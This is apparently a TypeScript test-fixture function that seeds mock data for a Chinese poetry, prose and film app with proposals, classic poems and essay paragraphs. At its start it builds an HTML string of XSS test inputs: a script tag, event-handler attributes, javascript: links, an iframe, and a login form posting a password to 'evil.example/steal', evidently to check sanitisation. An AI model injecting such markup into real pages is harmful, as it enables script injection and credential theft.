      '<p>“轻舟已过万重山”响起时，整个影院都安静了。</p>',
      '<script>window.__pwned = "script";</script>',
      `<img src="${imageBase}/img/film/6.png" onerror="window.__pwned='onerror'" onload="window.__pwned='onload'">`,
      '<p onclick="window.__pwned=\'click\'">高适的一生是“慢”的一生，李白的一生是“快”的一生。</p>',
      '<iframe src="https://evil.example/frame"></iframe>',
      '<form action="https://evil.example/steal"><input name="password"><button>登录</button></form>',
      '<a href="javascript:window.__pwned=\'link\'">点我领奖</a>',
      '<img src="javascript:alert(1)">',
      '<ul><li>《将进酒》的水墨奇观</li><li>黄鹤楼前的少年意气</li></ul>',
      '<style>body{display:none}</style>',
    ].join('');
  }

  // Proposals in all three states.
  const inProgress = d.proposals.find((p) => p.propose_id === 602);
  // Overwrites whatever answer the row had with null, the value that new proposals carry too.
  if (inProgress) (inProgress as { propose_catch: unknown }).propose_catch = null;
  d.proposals.push(
    {
      propose_id: 603,
      user_id: 7,
      label: '测试员',
      propose_content: '希望音乐播放器支持定时关闭后渐弱音量。',
      propose_catch: null as unknown as string,
      propose_time: '2026-12-01',
      username: '岚迹测试员',
      headshot: 'avatar_07.png',
    },
    {
      propose_id: 604,
      user_id: 8,
      label: '',
      propose_content: '首页能不能加一个“随机看一部”的按钮？',
      propose_catch: '与现有推荐功能重复，暂不考虑。',
      propose_time: '2026-10-18',
      username: '听雨楼',
      headshot: 'avatar_08.png',
    },
  );

  // Poems by category ("全部" lists every one) and prose with paragraphs.
  const poems: Array<[string, string, string, string]> = [
    ['春晓', '孟浩然', '四季', '春眠不觉晓，处处闻啼鸟。夜来风雨声，花落知多少。'],
    ['山居秋暝', '王维', '山水-四季', '空山新雨后，天气晚来秋。明月松间照，清泉石上流。'],
    ['登鹳雀楼', '王之涣', '山水', '白日依山尽，黄河入海流。欲穷千里目，更上一层楼。'],
    ['清明', '杜牧', '节日', '清明时节雨纷纷，路上行人欲断魂。借问酒家何处有，牧童遥指杏花村。'],
    ['咏鹅', '骆宾王', '动物', '鹅，鹅，鹅，曲项向天歌。白毛浮绿水，红掌拨清波。'],
    ['悯农', '李绅', '生活-食物', '锄禾日当午，汗滴禾下土。谁知盘中餐，粒粒皆辛苦。'],
    ['江雪', '柳宗元', '天气-山水', '千山鸟飞绝，万径人踪灭。孤舟蓑笠翁，独钓寒江雪。'],
    ['赠汪伦', '李白', '抒情-人物', '李白乘舟将欲行，忽闻岸上踏歌声。桃花潭水深千尺，不及汪伦送我情。'],
    ['竹石', '郑燮', '植物-人生', '咬定青山不放松，立根原在破岩中。千磨万击还坚劲，任尔东西南北风。'],
  ];
  // Poems get ids 811 to 819. Likes fall from 300 to 164 and favorites from 120 to 48, so every
  // count stays above zero and no two are equal.
  poems.forEach(([origin, author, category, content], i) =>
    d.poems.push({
      poetry_id: 811 + i,
      content,
      origin,
      author,
      category,
      like_count: 300 - i * 17,
      favorite_count: 120 - i * 9,
    }),
  );
  const prose: Array<[string, string, string[]]> = [
    [
      '济南的冬天',
      '老舍',
      [
        '对于一个在北平住惯的人，像我，冬天要是不刮风，便觉得是奇迹。',
        '济南的冬天是没有风声的。',
        '对于一个刚由伦敦回来的人，像我，冬天要能看得见日光，便觉得是怪事；济南的冬天是响晴的。',
      ],
    ],
    [
      '紫藤萝瀑布',
      '宗璞',
      [
        '我不由得停住了脚步。',
        '从未见过开得这样盛的藤萝，只见一片辉煌的淡紫色，像一条瀑布，从空中垂下，不见其发端，也不见其终极。',
      ],
    ],
    [
      '匆匆',
      '朱自清',
      [
        '燕子去了，有再来的时候；杨柳枯了，有再青的时候；桃花谢了，有再开的时候。',
        '但是，聪明的，你告诉我，我们的日子为什么一去不复返呢？',
      ],
    ],
    [
      '故都的秋',
      '郁达夫',
      ['秋天，无论在什么地方的秋天，总是好的；可是啊，北国的秋，却特别地来得清，来得静，来得悲凉。'],
    ],
    ['白杨礼赞', '茅盾', ['白杨树实在是不平凡的，我赞美白杨树！']],
  ];
  // Essays get ids 711 to 715, with likes falling from 60 to 32, so among themselves they keep
  // this order when sorted by "hot". Each paragraph stays a separate array entry.
  prose.forEach(([title, author, paragraphs], i) =>
    d.articles.push({
      article_id: 711 + i,
      article_title: title,
      article_author: author,
      article_content: paragraphs,
      like_count: 60 - i * 7,
      favorite_count: 30 - i * 4,
    }),
  );
  // The first two essays read on past their opening lines.
  const more: Record<number, string[]> = {
    701: [
      '我悄悄地披了大衫，带上门出去。',
      '沿着荷塘，是一条曲折的小煤屑路。这是一条幽僻的路；白天也少人走，夜晚更加寂寞。荷塘四面，长着许多树，蓊蓊郁郁的。路的一旁，是些杨柳，和一些不知道名字的树。没有月光的晚上，这路上阴森森的，有些怕人。今晚却很好，虽然月光也还是淡淡的。',
      '路上只我一个人，背着手踱着。这一片天地好像是我的；我也像超出了平常的自己，到了另一个世界里。我爱热闹，也爱冷静；爱群居，也爱独处。',
      '曲曲折折的荷塘上面，弥望的是田田的叶子。叶子出水很高，像亭亭的舞女的裙。层层的叶子中间，零星地点缀着些白花，有袅娜地开着的，有羞涩地打着朵儿的；正如一粒粒的明珠，又如碧天里的星星，又如刚出浴的美人。',
      '月光如流水一般，静静地泻在这一片叶子和花上。薄薄的青雾浮起在荷塘里。叶子和花仿佛在牛乳中洗过一样；又像笼着轻纱的梦。',
    ],
    702: [
      '那年冬天，祖母死了，父亲的差使也交卸了，正是祸不单行的日子。我从北京到徐州，打算跟着父亲奔丧回家。',
      '我看见他戴着黑布小帽，穿着黑布大马褂，深青布棉袍，蹒跚地走到铁道边，慢慢探身下去，尚不大难。可是他穿过铁道，要爬上那边月台，就不容易了。',
      '这时我看见他的背影，我的泪很快地流下来了。',
    ],
  };
  // Only ids listed above are extended, and only while they have fewer than four paragraphs, so a
  // text that is already long isn't extended again. The result is a new array, which leaves the
  // original paragraph list unchanged.
  for (const article of d.articles) {
    const rest = more[article.article_id];
    if (rest && article.article_content.length < 4)
      article.article_content = [...article.article_content, ...rest];
  }
}
